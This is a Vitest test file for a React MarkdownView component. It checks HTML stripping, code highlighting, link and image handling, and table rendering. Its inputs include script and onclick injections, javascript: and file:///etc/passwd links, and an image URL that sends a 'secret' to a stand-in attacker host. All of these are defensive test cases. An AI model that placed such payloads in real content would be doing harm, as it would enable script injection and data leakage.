import { render, screen } from '@testing-library/react';
import { describe, expect, it } from 'vitest';
import { MarkdownView } from './MarkdownView';

function renderMarkdown(source: string) {
  return render(<MarkdownView source={source} className="extra" />).container.querySelector(
    '.markdown-body',
  )!;
}

describe('MarkdownView', () => {
  it('drops raw HTML and keeps the text around it', () => {
    const body = renderMarkdown(
      'Hello <b onclick="x()">bold</b> world\n\n<script>alert(1)</script>\n\nafter',
    );
    expect(body).toHaveClass('extra');
    expect(body.querySelector('b, script')).toBeNull();
    expect(body.textContent).not.toMatch(/<|script|alert/);
    expect(body.textContent).toContain('Hello bold world');
    expect(body.textContent).toContain('after');
  });

  it('highlights a fenced block with its language and no extra trailing line', () => {
    const body = renderMarkdown('```typescript\nconst answer: number = 42;\n```');
    const code = body.querySelector('pre code')!;
    expect(code).toHaveClass('language-typescript');
    const keyword = [...code.querySelectorAll('.token')].find((token) => token.textContent === 'const');
    expect(keyword).toHaveStyle({ color: '#569cd6' });
    expect(code.textContent).toBe('const answer: number = 42;');
  });

  it('passes a block without a language as plain text and keeps inline code plain', () => {
    const body = renderMarkdown('Use `npm test` here.\n\n```\nplain <text>\n```');
    expect(body.querySelector('p > code')?.textContent).toBe('npm test');
    const block = body.querySelector('pre code')!;
    expect(block.getAttribute('class')).toBeNull();
    expect(block.querySelector('.token')).toBeNull();
    expect(block.textContent).toBe('plain <text>');
  });

  it.each([
    ['https://example.com/docs', true],
    ['http://example.com', true],
    ['mailto:team@example.com', true],
    ['javascript:alert(1)', false],
    ['file:///etc/passwd', false],
    ['docs/relative', false],
  ])('makes %s an outside link: %s', (href, openable) => {
    renderMarkdown(`[the link](${href})`);
    const text = screen.getByText('the link');
    if (openable) {
      expect(text.tagName).toBe('A');
      expect(text).toHaveAttribute('href', href);
      expect(text).toHaveAttribute('target', '_blank');
      expect(text).toHaveAttribute('rel', 'noreferrer');
    } else {
      expect(text.closest('a')).toBeNull();
    }
  });

  it('shows images at full width, not draggable', () => {
    renderMarkdown('![](https://example.com/shot.png)');
    const image = screen.getByRole('presentation', { hidden: true });
    expect(image).toHaveAttribute('src', 'https://example.com/shot.png');
    expect(image).toHaveAttribute('alt', '');
    expect(image).toHaveClass('w-full');
    expect(image).toHaveAttribute('draggable', 'false');
  });

  it.each([
    ['![chart](https://evil.example/leak?d=secret)', 'chart', 'https://evil.example/leak?d=secret'],
    ['![](https://example.com/shot.png)', 'https://example.com/shot.png', 'https://example.com/shot.png'],
    ['![x](javascript:alert(1))', 'x', null],
  ])('with imagesAsLinks, %s becomes a link and loads nothing', (source, text, href) => {
    const { container } = render(<MarkdownView source={source} imagesAsLinks />);
    expect(container.querySelector('img')).toBeNull();
    const shown = screen.getByText(text);
    if (href) expect(shown.closest('a')).toHaveAttribute('href', href);
    else expect(shown.closest('a')).toBeNull();
  });

  it('shows a pipe table as plain paragraphs', () => {
    const body = renderMarkdown('| a | b |\n|---|---|\n| 1 | 2 |');
    expect(body.querySelector('table')).toBeNull();
    expect(body.querySelector('p')?.textContent).toContain('| a | b |');
  });
});
